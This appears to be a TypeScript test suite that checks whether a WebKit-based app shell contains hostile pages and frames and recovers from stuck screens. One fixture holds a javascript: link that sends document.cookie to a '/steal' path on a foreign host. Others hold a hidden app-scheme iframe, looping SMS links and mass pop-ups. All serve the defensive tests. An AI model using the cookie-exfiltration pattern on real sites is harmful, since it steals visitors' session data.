// Hostile pages and frames on the real engine: what they try must not run in the site, reach a
// desktop program without the visitor's click, or leave the screen stuck.
import Soup from 'gi://Soup?version=3.0';
import type WebKit from 'gi://WebKit?version=6.0';
import assert from 'node:assert/strict';
import { after, describe, it } from 'node:test';
import { type RecordingOpener, type RunningApp, withSite } from './app_runner';
import {
  byClass,
  clickElement,
  descendants,
  evaluate,
  html,
  isShown,
  realInput,
  refusingAddress,
  startServer,
  waitFor,
  webViewIn,
} from './support';

/** Clicks the page's link to /next and waits for it: whatever an earlier action started has had its turn. */
async function sentinel(view: WebKit.WebView): Promise<void> {
  await clickElement(view, '#next');
  await waitFor('the next page', () => view.get_title() === 'Next' && !view.is_loading);
}

const coverShown = (app: RunningApp) => isShown(byClass(app.content, 'cover'));
const popupCount = (app: RunningApp) =>
  [...descendants(app.content)].filter((w) => w.has_css_class('popup-scrim')).length;

describe('hostile pages and frames', () => {
  const foreign = startServer(
    {
      '/ad': (msg) =>
        html(
          msg,
          `<body style="margin:0"><a target="_blank" style="display:block;height:100vh"
            href="javascript:fetch('${foreign.base}/steal?' + document.cookie, { mode: 'no-cors' })">ad</a></body>`,
        ),
      '/frame': (msg) =>
        html(msg, '<body style="margin:0"><a href="/framenav" style="display:block;height:100vh">in</a></body>'),
      // A frame that withholds its address from the pages it goes to.
      '/quiet': (msg) =>
        html(
          msg,
          `<meta name="referrer" content="no-referrer">
          <body style="margin:0"><a href="/quietnav" style="display:block;height:100vh">in</a></body>`,
        ),
      '*': (msg, path) => html(msg, `<title>foreign ${path}</title>`),
    },
    { address: '127.0.0.2' },
  );
  const next = '<a id="next" href="/next" style="display:block;height:40px">next</a>';
  const site = startServer({
    '/next': (msg) => html(msg, '<title>Next</title>'),
    '/ad': (msg) =>
      html(
        msg,
        `<title>Ad</title><script>document.cookie = 'secret=s1';</script>${next}
        <iframe id="ad" src="${foreign.base}/ad" style="width:300px;height:120px;border:0"></iframe>`,
      ),
    '/hidden': (msg) =>
      html(msg, `<title>Hidden</title>${next}<iframe style="display:none" src="myapp://launch"></iframe>`),
    // The page's own script, not one the engine runs for a test (which it counts as a gesture):
    // it goes to sms:N whenever the test sets window.go to N.
    '/loop': (msg) =>
      html(
        msg,
        `<title>Loop</title>${next}<script>let done = null;
        setInterval(() => { if (window.go !== undefined && window.go !== done) location = 'sms:' + (done = window.go); }, 10);
        </script>`,
      ),
    '/links': (msg) =>
      html(
        msg,
        `<title>Links</title>${next}
        <a id="foreign" href="${foreign.base}/page" style="display:block;height:40px">foreign</a>
        <a id="mail" href="mailto:hello@example.com" style="display:block;height:40px">mail</a>
        <a id="void" target="_blank" href="javascript:void(0)" style="display:block;height:40px">void</a>
        <form method="post" action="${foreign.base}/post"><button id="post" style="height:40px">post</button></form>`,
      ),
    '/away': (msg) => msg.set_redirect(302, `${foreign.base}/redirected`),
    // The page's script goes wherever the test sets window.go, on no press of the visitor's.
    '/leaves': (msg) =>
      html(
        msg,
        `<title>Leaves</title>${next}
        <a id="away" href="/away" style="display:block;height:40px">away</a>
        <button id="script" style="height:40px" onclick="location.href = '${foreign.base}/script'">script</button>
        <form method="get" action="${foreign.base}/form"><input type="hidden" name="q" value="1">
          <button id="form" style="height:40px">form</button></form>
        <script>let went = null;
        setInterval(() => { if (window.go && window.go !== went) location.href = went = window.go; }, 10);</script>`,
      ),
    '/refresh': (msg) =>
      html(msg, `<title>Refresh</title><meta http-equiv="refresh" content="0;url=${foreign.base}/meta">${next}`),
    '/framed': (msg, _path, query) =>
      html(
        msg,
        `<title>Framed</title>${next}
        <iframe id="frame" src="${foreign.base}/${query?.frame ?? 'frame'}" style="width:300px;height:120px;border:0"
          onload="document.title = 'Framed ' + (++window.loads)"></iframe><script>window.loads = 0;</script>`,
      ),
    '/opens': (msg) =>
      html(
        msg,
        `<title>Opens</title>${next}
        <button id="many" style="height:40px" onclick="for (let i = 0; i < 50; i++) window.open('/next'); document.title = 'Opened'">many</button>
        <script>window.open('javascript:void(document.cookie)');</script>`,
      ),
  });

  interface Case {
    name: string;
    changes: Record<string, string>;
    path: string;
    drive: (view: WebKit.WebView, app: RunningApp, opener: RecordingOpener) => Promise<void>;
    /** What reached the desktop's programs. */
    opened: (base: string) => string[];
    foreignPaths: string[];
  }
  /** What the shell writes for a foreign page the page went to on no press of the visitor's. */
  const held = (app: RunningApp, url: string) =>
    app.log.filter((line) => line === `not sent out without a press of the visitor: ${url}`).length;
  /** A foreign page the page goes to without a press: one line, nothing sent, nothing asked. */
  const withoutPress =
    (go: (view: WebKit.WebView) => Promise<unknown>, path: string) => async (view: WebKit.WebView, app: RunningApp) => {
      await go(view);
      await waitFor('the shell to hold the page back', () => held(app, `${foreign.base}${path}`) > 0);
      await sentinel(view);
      assert.equal(held(app, `${foreign.base}${path}`), 1, 'one debug line');
    };
  /** A foreign page the page goes to on the visitor's press: once to the desktop's browser. */
  const onPress = (selector: string) => async (view: WebKit.WebView, _app: RunningApp, opener: RecordingOpener) => {
    await clickElement(view, selector);
    await waitFor('the page out', () => opener.opened.length === 1);
    await sentinel(view);
  };
  /** A click in the foreign frame, which moves to its next page (the page's title says which). */
  const clickInFrame = async (view: WebKit.WebView) => {
    await waitFor('the frame', () => view.get_title() === 'Framed 1');
    await clickElement(view, '#frame');
    await waitFor("the frame's next page", () => view.get_title() === 'Framed 2');
    await sentinel(view);
  };
  const goTo = (url: string) => (view: WebKit.WebView) => evaluate(view, `window.go = '${url}'; true`);
  const cases: Case[] = [
    {
      name: "a click on the site's link that the site redirects to a foreign page: out once, no request there",
      changes: {},
      path: '/leaves',
      drive: onPress('#away'),
      opened: (base) => [`${base}/redirected`],
      foreignPaths: [],
    },
    {
      name: "the site's redirect to a foreign page without a press: nothing, and no request there",
      changes: {},
      path: '/leaves',
      drive: withoutPress(goTo('/away'), '/redirected'),
      opened: () => [],
      foreignPaths: [],
    },
    {
      name: "the page's script going to a foreign page on a press: out once, no request there",
      changes: {},
      path: '/leaves',
      drive: onPress('#script'),
      opened: (base) => [`${base}/script`],
      foreignPaths: [],
    },
    {
      name: "the page's script going to a foreign page without a press: nothing, and no request there",
      changes: {},
      path: '/leaves',
      drive: withoutPress(goTo(`${foreign.base}/timer`), '/timer'),
      opened: () => [],
      foreignPaths: [],
    },
    {
      name: 'a GET form to a foreign site: sent once, by the browser',
      changes: {},
      path: '/leaves',
      drive: onPress('#form'),
      opened: (base) => [`${base}/form?q=1`],
      foreignPaths: [],
    },
    {
      name: 'a refresh to a foreign page: nothing, and no request there',
      changes: {},
      path: '/refresh',
      drive: withoutPress(async () => {}, '/meta'),
      opened: () => [],
      foreignPaths: [],
    },
    {
      name: 'a foreign frame loads, and a click in it moves the frame, never the page or the browser',
      changes: {},
      path: '/framed',
      drive: clickInFrame,
      opened: () => [],
      foreignPaths: ['/frame', '/framenav'],
    },
    {
      name: 'a foreign frame that sends no Referer, clicked, moves itself, never the page or the browser',
      changes: {},
      path: '/framed?frame=quiet',
      drive: clickInFrame,
      opened: () => [],
      foreignPaths: ['/quiet', '/quietnav'],
    },
    {
      name: "pop-ups off: a foreign frame's new-window link to javascript: runs nothing in the site",
      changes: { allow_opening_popup_window: '0' },
      path: '/ad',
      drive: async (view, app) => {
        await waitFor('the ad', () => foreign.requests.some((r) => r.path === '/ad'));
        await clickElement(view, '#ad');
        await sentinel(view);
        assert.ok(!coverShown(app));
        assert.ok(!site.requests.some((r) => r.path === '/steal'), 'the script ran nowhere in the site');
      },
      opened: () => [],
      foreignPaths: ['/ad'],
    },
    {
      name: "pop-ups on: a foreign frame's new-window link to javascript: opens no empty sheet and runs nothing",
      changes: { allow_opening_popup_window: '1' },
      path: '/ad',
      drive: async (view, app) => {
        await waitFor('the ad', () => foreign.requests.some((r) => r.path === '/ad'));
        await clickElement(view, '#ad');
        // A sheet opened by the click would be there before the next click is taken, and take it.
        await sentinel(view);
        assert.equal(popupCount(app), 0, 'an empty sheet opened');
      },
      opened: () => [],
      foreignPaths: ['/ad'],
    },
    {
      name: 'a hidden frame of an app link starts no desktop program',
      changes: {},
      path: '/hidden',
      drive: (view) => sentinel(view),
      opened: () => [],
      foreignPaths: [],
    },
    {
      name: "the page's own run of SMS links, each one decided before the next, sends out one",
      changes: {},
      path: '/loop',
      drive: async (view, app, opener) => {
        // One at a time, so that the engine calls none of them off: each reaches the shell,
        // and only the page's one credit can keep the later ones in.
        const decided = () => opener.opened.length + app.log.filter((l) => l.startsWith('not sent out')).length;
        for (let i = 0; i < 5; i++) {
          await evaluate(view, `window.go = ${i}; true`);
          await waitFor(`the shell's word on sms:${i}`, () => decided() === i + 1);
        }
        await sentinel(view);
      },
      opened: () => ['sms:0'],
      foreignPaths: [],
    },
    {
      name: 'a clicked foreign link goes out before any request and leaves the page usable',
      changes: { circle_loader_appearance: '1' },
      path: '/links',
      drive: async (view, app, opener) => {
        // One click at a time, so that a later click cannot mask what an earlier one did.
        await clickElement(view, '#foreign');
        await waitFor('the foreign link out', () => opener.opened.length === 1);
        await clickElement(view, '#mail');
        await waitFor('the mail link out', () => opener.opened.length === 2);
        await clickElement(view, '#void');
        assert.ok(!coverShown(app), 'no cover over the page');
        await sentinel(view);
      },
      opened: (base) => [`${base}/page`, 'mailto:hello@example.com'],
      foreignPaths: [],
    },
    {
      name: "a form's POST to a foreign site loads in the view",
      changes: {},
      path: '/links',
      drive: async (view) => {
        await clickElement(view, '#post');
        await waitFor('the posted page', () => view.get_title() === 'foreign /post');
      },
      opened: () => [],
      foreignPaths: ['/post'],
    },
    {
      name: 'pop-ups on: a script URL opens no desktop program; one click opens one sheet',
      changes: { allow_opening_popup_window: '1' },
      path: '/opens',
      drive: async (view, app) => {
        // Scripts may open windows: the page's own script window shows as a sheet, maybe a turn
        // after the load. Until it has, a click could land on it, or open a second sheet.
        await waitFor("the script window's sheet", () => popupCount(app) === 1);
        const [popup] = [...descendants(app.content)].filter((w) => w.has_css_class('popup-scrim'));
        webViewIn(popup).try_close();
        await waitFor('the script window to close', () => popupCount(app) === 0);
        await clickElement(view, '#many');
        // Until the page's 50 calls are through, a sheet closed at once lets the next one open.
        await waitFor(
          'the page through its calls, with one sheet',
          () => view.get_title() === 'Opened' && popupCount(app) === 1,
        );
        await (await realInput()).key('Escape');
        await waitFor('the sheet to close', () => popupCount(app) === 0);
        await sentinel(view);
        assert.equal(popupCount(app), 0);
      },
      opened: () => [],
      foreignPaths: [],
    },
  ];
  for (const c of cases) {
    it(c.name, async () => {
      const before = foreign.requests.length;
      let log: string[] = [];
      const drive: Case['drive'] = (view, app, opener) => {
        log = app.log;
        return c.drive(view, app, opener);
      };
      const opener = await withSite(site, c.changes, drive, c.path);
      assert.deepEqual(opener.opened, c.opened(foreign.base), `the app's log: ${log.join(' / ')}`);
      const paths = foreign.requests.slice(before).map((r) => r.path);
      assert.deepEqual(paths, c.foreignPaths, 'what the foreign server was asked');
    });
  }

  after(() => {
    site.close();
    foreign.close();
  });
});

describe('screens that stay stuck', () => {
  // An address that refuses every connection.
  const gone = refusingAddress();
  const site = startServer({
    '/': (msg) =>
      html(
        msg,
        `<title>Start</title>
        <a id="dead" href="${gone.base}/" style="display:block;height:40px">dead</a>`,
      ),
    '/next': (msg) => html(msg, '<title>Next</title>'),
    // The head of a page, enough text and bytes for the engine to parse and paint it, and then
    // a connection held open.
    '/streaming': (msg) => {
      msg.set_status(200, null);
      const headers = msg.get_response_headers();
      headers.set_encoding(Soup.Encoding.CHUNKED);
      headers.set_content_type('text/html', null);
      const text = 'The first part of a long page. '.repeat(20);
      const head = `<!doctype html><title>Streaming</title><p>${text}</p><!--${' '.repeat(2048)}-->`;
      msg.get_response_body().append(new TextEncoder().encode(head));
    },
  });
  const errorShown = (app: RunningApp) => isShown(byClass(app.content, 'error-view'));

  it('after a link that failed, the back key brings back its page and another page clears the error', async () => {
    await withSite(site, { open_external_url_only: '0' }, async (view, app) => {
      await clickElement(view, '#dead');
      await waitFor('the error view', () => errorShown(app));
      await (await realInput()).key('alt+Left');
      await waitFor('the page the link was on', () => !errorShown(app) && !coverShown(app));
      assert.equal(view.get_title(), 'Start');
      assert.ok(isShown(view), 'the app is still open, showing the page');
      await clickElement(view, '#dead');
      await waitFor('the error view again', () => errorShown(app));
      view.load_uri(`${site.base}/next`);
      await waitFor('the next page to replace the error', () => view.get_title() === 'Next' && !errorShown(app));
      assert.ok(!coverShown(app));
    });
  });

  it('a page that streams its HTML and holds the connection shows once the engine paints it', async () => {
    await withSite(site, { circle_loader_appearance: '1' }, async (view, app) => {
      view.load_uri(`${site.base}/streaming`);
      await waitFor('the streaming page', () => view.get_title() === 'Streaming');
      await waitFor('the page uncovered', () => !coverShown(app));
      assert.ok(view.is_loading, 'the page is still coming');
      assert.ok(!isShown(byClass(app.content, 'loader')), 'no spinner over the page');
    });
  });

  it('a web process that ended closes its pop-up and shows the error view without a spinner over it', async () => {
    await withSite(site, { allow_opening_popup_window: '1' }, async (view, app) => {
      await evaluate(view, "window.open('/next'); true");
      await waitFor('the pop-up', () => popupCount(app) === 1);
      view.terminate_web_process();
      await waitFor('the error view', () => errorShown(app));
      await waitFor('the pop-up to close', () => popupCount(app) === 0);
      assert.ok(!isShown(byClass(app.content, 'loader')), 'no spinner over the error view');
    });
  });

  after(() => {
    site.close();
    gone.close();
  });
});
